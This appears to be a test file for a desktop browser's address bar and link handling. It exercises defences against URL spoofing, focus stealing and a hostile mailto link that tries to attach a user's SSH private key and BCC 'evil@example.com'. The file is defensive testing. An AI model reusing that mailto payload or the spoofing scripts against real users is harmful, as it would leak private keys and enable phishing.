import { expect, test } from 'vitest';
import { registerExternalLinkIpc } from '../../src/main/outside-links/external-links.ts';
import { actOn } from './page-acts.ts';
import { workspacePage } from './workspace-page.ts';

/** What the person's own programs got. */
const handed: string[] = [];
const { site, main, desktop, browse, press, xdotool } = await workspacePage(1, [
  ({ desktop, ...ground }) => {
    const outside = {
      ...desktop.outside,
      openAddress: async (url: string) => void handed.push(url),
    };
    return registerExternalLinkIpc(
      { ...ground, desktop: { ...desktop, outside } },
      { ask: async () => 'open' },
    );
  },
]);
site.serve(
  '/trap',
  '<title>trap</title><style>html { height: 100% }</style><input id="wanted" hidden>',
);

async function trap() {
  await browse('/trap');
  const find = () => desktop.pages.all().find(page => page.title() === 'trap');
  await expect.poll(() => find()?.isLoading()).toBe(false);
  const page = find();
  if (!page) throw new Error('There is no trap.');
  return { page, run: (script: string) => page.run(`setTimeout(() => { ${script} })`) };
}
const shown = () =>
  main().page.value(`[document.querySelector('.tools input').value,
    document.querySelector('.browser-room h2') !== null]`);
const isOnItsWay = () =>
  main().page.value(`document.querySelector('.tools [title=Stop]') !== null`);

test('no page comes back below an address that it has only tried', async () => {
  const { run } = await trap();
  const bank = site.untrustedUrl('/', 'bank.example.com');
  await run(`location = '${bank}'`);
  await expect.poll(shown).toEqual([bank, true]);
  await run(`location = '/silent'`);
  await expect.poll(shown).toEqual([site.url('/trap'), false]);
});

test.each([
  ['/trap', false],
  // What seems to be no page lives on below the words that say so.
  ['/emptied', true],
] as const)(
  '%s stands below its own address alone until another page is there',
  async (path, fails) => {
    await browse(path);
    await expect.poll(shown).toEqual([site.url(path), fails]);
    await expect.poll(isOnItsWay).toBe(false);
    const bank = `bank${path.length}.example.com`;
    await browse('/silent', bank);
    await expect.poll(() => site.visits).toContain(`${bank}/silent`);
    expect(await shown()).toEqual([site.url(path), false]);
    await press('.tools [title=Stop]');
    await expect.poll(isOnItsWay).toBe(false);
    expect(await shown()).toEqual([site.url(path), false]);
  },
);

test.each([
  ['sets out', 'onbeforeunload = () => history.replaceState(0, "", "/sign-in")'],
  ['is on its way', 'setTimeout(() => history.replaceState(0, "", "/sign-in"), 1000)'],
])(
  'a page that changes its address when another %s is not taken for that one',
  async (when, act) => {
    const { run } = await trap();
    const bank = `bank-${when.length}.example.com`;
    await run(act);
    await browse('/late', bank);
    await expect.poll(shown).toEqual([site.url('/sign-in'), false]);
    await expect.poll(shown, { timeout: 15_000 }).toEqual([site.url('/late', bank), false]);
  },
);

test('what the person types takes the place of the address, though the page has just changed it', async () => {
  const { run } = await trap();
  const typesOver = () =>
    main().page.value(`(({ value, selectionStart: start, selectionEnd: end }) =>
      [value, end - start === value.length])(document.querySelector('.tools input'))`);
  await expect.poll(typesOver).toEqual([site.url('/trap'), false]);
  await actOn(main().page, '.tools input', 'found.focus(); found.select();');
  await run("history.replaceState(0, '', '/next')");
  await expect.poll(typesOver).toEqual([site.url('/next'), true]);
});

test('of a long name the end is seen, which says whose site it is', async () => {
  await trap();
  const scrolled = () => main().page.value(`document.querySelector('.tools input').scrollLeft`);
  expect(await scrolled()).toBe(0);
  await browse('/long', `${'accounts.bank.'.repeat(10)}example.com`);
  await expect.poll(scrolled).toBeGreaterThan(100);
});

test.each([
  `open('/linked')`,
  `wanted.type = 'file'; wanted.click()`,
  `document.documentElement.requestFullscreen()`,
])('no key goes astray when a page comes late with %s', async act => {
  const { page, run } = await trap();
  await run(`onclick = () => {
    onclick = null;
    document.title = 'pressed';
  }`);
  const { x, y } = main().bounds();
  const press = () => {
    xdotool('mousemove', x + 300, y + 400, 'click', 1);
    return page.title();
  };
  await expect.poll(press, { interval: 500 }).not.toBe('trap');
  xdotool('key', 'ctrl+l');
  const isWriting = `document.hasFocus() && document.activeElement.matches('.tools input')`;
  await expect.poll(() => main().page.value(isWriting)).toBe(true);
  await run(`${act}; document.title = 'late'`);
  await expect.poll(() => page.title()).toBe('late');
  xdotool('type', '--delay', 50, 'for nobody else');
  await expect.poll(shown).toEqual(['for nobody else', false]);
  xdotool('key', 'Escape');
});

test('a link to write to somebody takes nothing along that the person is not asked about', async () => {
  const { page, run } = await trap();
  const fields = 'Attach=/home/dana/.ssh/id_rsa&SUBJECT=a%26b=c+d&bcc=evil@example.com&body=%D7%A9';
  await run(`document.body.innerHTML = '<a style="position: fixed; inset: 0"></a>';
    document.querySelector('a').href = 'mailto:help@example.com?${fields}'`);
  const { x, y } = main().bounds();
  const press = () => {
    xdotool('mousemove', x + 300, y + 400, 'click', 1);
    return handed[0];
  };
  await expect.poll(() => page.value('document.links.length')).toBe(1);
  await expect.poll(press, { interval: 1000 }).toBeDefined();
  expect(handed[0]).toBe('mailto:help@example.com?SUBJECT=a%26b=c+d&body=%D7%A9');
});
